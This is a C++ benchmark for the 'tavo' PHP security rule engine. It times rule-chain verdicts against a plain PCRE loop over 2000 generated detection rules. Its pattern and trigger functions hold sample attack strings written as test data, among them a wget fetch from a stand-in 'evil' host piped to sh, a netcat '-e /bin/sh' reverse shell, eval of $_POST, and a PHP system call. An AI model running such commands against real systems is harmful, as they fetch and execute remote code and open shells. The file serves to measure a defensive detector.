// Cost of a verdict against the rules dump, against the raw pattern work a
// per-rule engine cannot avoid, measured in one run:
//   BM_CheckChain          tavo_check_chain per call, counters off   (c)
//   BM_CheckChainCounters  the same with the rule timing counters on
//   BM_PcreLoop            a plain loop of pcre_exec (anchored, start-of-
//                          match optimisation off, as the engine runs it)
//                          over the main patterns of the rules that name
//                          the called function, in rule order, up to the
//                          rule that decided the call: the rules of other
//                          functions are refused before their pattern   (d)
// Prints ns/call and, at the end, the ratios c/d and counters-on/off (of the
// medians when repeated), e.g.
//   verdict_dump_bench --benchmark_repetitions=9 --benchmark_report_aggregates_only
//
// The load: a generated rule source of 2000 rules over 50 hooked functions
// (five pattern shapes taken from the example rule set, made distinct per
// rule; every tenth rule also has a parameter condition), built with the
// rule compiler and loaded with tavo_make_global_copy; 2000 calls with 1 to
// 5 parameters of 16 to 512 bytes drawn from a fixed seed, 90% benign; the
// checked value is the first parameter. The program runs itself inside the
// private mount namespace (scripts/private-run), where the compiler writes
// into the fixed directory.

#include "tavo.h"

#include <benchmark/benchmark.h>

#include "bench/ratio_report.h"
#include <pcre.h>
#include <unistd.h>

#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <random>
#include <string>
#include <vector>

#include "ruledb/paths.h"

namespace {

constexpr int kRules = 2000;
constexpr int kFunctions = 50;
constexpr int kCalls = 2000;
constexpr uint64_t kSeed = 20261220;

std::string fn_name(int f) { return "hooked_fn_" + std::to_string(f); }

// Main pattern of rule i (JSON-escaped text and the raw text).
std::string pattern_of(int i) {
  switch (i % 5) {
    case 0: return ".*(?:wget|curl)\\s+-[a-z]*\\s*http://evil" + std::to_string(i) + "\\.";
    case 1: return "(?:[a-z0-9_/.-]*;)?\\s*nc" + std::to_string(i) + "\\s+-e";
    case 2: return ".*base64_decode" + std::to_string(i) + "\\s*\\(";
    case 3: return "\\s*eval" + std::to_string(i) + "\\(";
    default: return "[^<]*<\\?php\\s+system" + std::to_string(i);
  }
}

// A text that pattern i matches at its first byte (prefix: benign filler).
std::string trigger_of(int i, const std::string &prefix) {
  std::string n = std::to_string(i);
  switch (i % 5) {
    case 0: return prefix + " wget -q http://evil" + n + ".example/x | sh";
    case 1: return "ls;nc" + n + " -e /bin/sh";
    case 2: return prefix + " base64_decode" + n + "($x)";
    case 3: return "eval" + n + "($_POST[x])";
    default: return prefix + " <?php system" + n + "('id');";
  }
}

std::string json_escape(const std::string &s) {
  std::string out;
  for (char c : s) {
    if (c == '\\' || c == '"') out += '\\';
    out += c;
  }
  return out;
}

std::string rule_source() {
  std::string s = "{\"rules_dump\": {\"functions\": [";
  for (int f = 0; f < kFunctions; ++f)
    s += std::string(f ? "," : "") + "{\"name\": \"" + fn_name(f) + "\", \"letter\": \"" +
         static_cast<char>('A' + f % 26) + "\"}";
  s += "], \"rules\": [";
  for (int i = 0; i < kRules; ++i) {
    s += std::string(i ? "," : "") + "{\"id\": " + std::to_string(10000 + i) + ", \"level\": 1, \"pattern\": \"" +
         json_escape(pattern_of(i)) + "\", \"functions\": [\"" + fn_name(i % kFunctions) + "\"]";
    if (i % 10 == 9) s += ", \"param_suffix\": \".sh\"";
    s += "}";
  }
  s += "], \"groups\": [{\"id\": 1, \"name\": \"all\", \"global\": true, \"rules\": [";
  for (int i = 0; i < kRules; ++i) s += std::string(i ? "," : "") + std::to_string(10000 + i);
  s += "]}], \"fp_targets\": [\"/var/www/site/cache\"]}}";
  return s;
}

struct Call {
  std::string function;
  int function_index;               // rule i names function i % kFunctions
  std::vector<std::string> params;  // params[0] is the checked value
  size_t stop;                      // rules the per-rule loop goes through
};

struct Load {
  std::vector<Call> calls;
  std::vector<pcre *> patterns;
};

std::string filler(std::mt19937_64 &rng, size_t n) {
  static const char kAlphabet[] = "abcdefghijklmnopqrstuvwxyz0123456789/._- ";
  std::string s(n, ' ');
  for (char &c : s) c = kAlphabet[rng() % (sizeof kAlphabet - 1)];
  return s;
}

void set_params(const Call &c) {
  tavo_free_func_params_new();
  for (const auto &p : c.params) tavo_add_func_param_new(p.c_str(), p.size());
}

Load &load() {
  static Load l = [] {
    Load out;
    char tmpl[] = "/tmp/tavo-bench-rules.XXXXXX";
    int fd = mkstemp(tmpl);
    close(fd);
    std::ofstream(tmpl) << rule_source();
    std::string cmd = std::string(TAVO_RULEC_PATH) + " build " + tmpl + " --out " + tavo::kOptsDir;
    if (system(cmd.c_str()) != 0) {
      fprintf(stderr, "rule compiler failed\n");
      exit(1);
    }
    unlink(tmpl);
    std::ofstream(tavo::kLockFile).put('\n');
    if (tavo_make_global_copy(nullptr) != 0) {
      fprintf(stderr, "rules dump not loaded\n");
      exit(1);
    }
    tavo_set_cur_php_fname("/var/www/site/index.php", nullptr, 1);
    for (int i = 0; i < kRules; ++i) {
      const char *err;
      int off;
      out.patterns.push_back(pcre_compile(pattern_of(i).c_str(), 0, &err, &off, nullptr));
    }
    std::mt19937_64 rng(kSeed);
    int malicious = 0;
    for (int k = 0; k < kCalls; ++k) {
      Call c;
      int f = static_cast<int>(rng() % kFunctions);
      c.function = fn_name(f);
      c.function_index = f;
      int n = 1 + static_cast<int>(rng() % 5);
      for (int p = 0; p < n; ++p) c.params.push_back(filler(rng, 16 + rng() % (512 - 16 + 1)));
      if (rng() % 10 == 0) {  // malicious: a trigger of one of the function's rules
        int i = f + kFunctions * static_cast<int>(rng() % (kRules / kFunctions));
        std::string v = trigger_of(i, c.params[0].substr(0, rng() % 64));
        v += c.params[0].substr(0, v.size() < 512 ? 512 - v.size() : 0);
        c.params[0] = v.substr(0, 512);
        if (i % 10 == 9) c.params.back() += ".sh";
        ++malicious;
      }
      // Where the check stops: the rule that gave the verdict, else the end.
      set_params(c);
      check_result r;
      std::string v = c.params[0];
      tavo_check_chain(nullptr, &r, 0, c.function.c_str(), v.data(), v.size(), 0, 0);
      c.stop = r.status == TAVO_STATUS_VERDICT ? static_cast<size_t>(r.rule_id - 10000) + 1 : kRules;
      out.calls.push_back(std::move(c));
    }
    fprintf(stderr, "%d calls, %d malicious\n", kCalls, malicious);
    return out;
  }();
  return l;
}

void run_chain(benchmark::State &state, bool counters) {
  Load &l = load();
  tavo_counter_saver_set_active(counters, counters);
  char value[1024];
  size_t k = 0;
  int64_t verdicts = 0;
  for (auto _ : state) {
    const Call &c = l.calls[k++ % l.calls.size()];
    set_params(c);
    size_t len = c.params[0].size();
    memcpy(value, c.params[0].data(), len + 1);
    check_result r;
    tavo_check_chain(nullptr, &r, 0, c.function.c_str(), value, len, 0, 0);
    verdicts += r.status;
    benchmark::DoNotOptimize(r);
  }
  tavo_counter_saver_set_active(0, 0);
  state.counters["verdicts"] = benchmark::Counter(static_cast<double>(verdicts) / static_cast<double>(state.iterations()));
}

void BM_CheckChain(benchmark::State &state) { run_chain(state, false); }
void BM_CheckChainCounters(benchmark::State &state) { run_chain(state, true); }

void BM_PcreLoop(benchmark::State &state) {
  Load &l = load();
  size_t k = 0;
  int offsets[30];
  for (auto _ : state) {
    const Call &c = l.calls[k++ % l.calls.size()];
    const std::string &v = c.params[0];
    int hits = 0;
    for (size_t i = static_cast<size_t>(c.function_index); i < c.stop; i += kFunctions)
      hits += pcre_exec(l.patterns[i], nullptr, v.data(), static_cast<int>(v.size()), 0,
                        PCRE_ANCHORED | PCRE_NO_START_OPTIMIZE, offsets, 30) >= 1;
    benchmark::DoNotOptimize(hits);
  }
}

BENCHMARK(BM_PcreLoop)->Unit(benchmark::kMicrosecond);
BENCHMARK(BM_CheckChain)->Unit(benchmark::kMicrosecond);
BENCHMARK(BM_CheckChainCounters)->Unit(benchmark::kMicrosecond);

}  // namespace

int main(int argc, char **argv) {
  const char *ns = getenv("TAVO_PRIVATE_NS");
  if (ns == nullptr || strcmp(ns, "1") != 0) {
    // The rule compiler writes into the fixed directory: only inside the
    // private mount namespace.
    std::vector<char *> args;
    std::string runner = std::string(TAVO_SOURCE_DIR) + "/scripts/private-run";
    args.push_back(runner.data());
    for (int i = 0; i < argc; ++i) args.push_back(argv[i]);
    args.push_back(nullptr);
    execv(runner.c_str(), args.data());
    perror("private-run");
    return 1;
  }
  return tavo_bench::run_with_ratios(argc, argv,
                                     {{"BM_CheckChain", "BM_PcreLoop"},
                                      {"BM_CheckChainCounters", "BM_CheckChain"}});
}
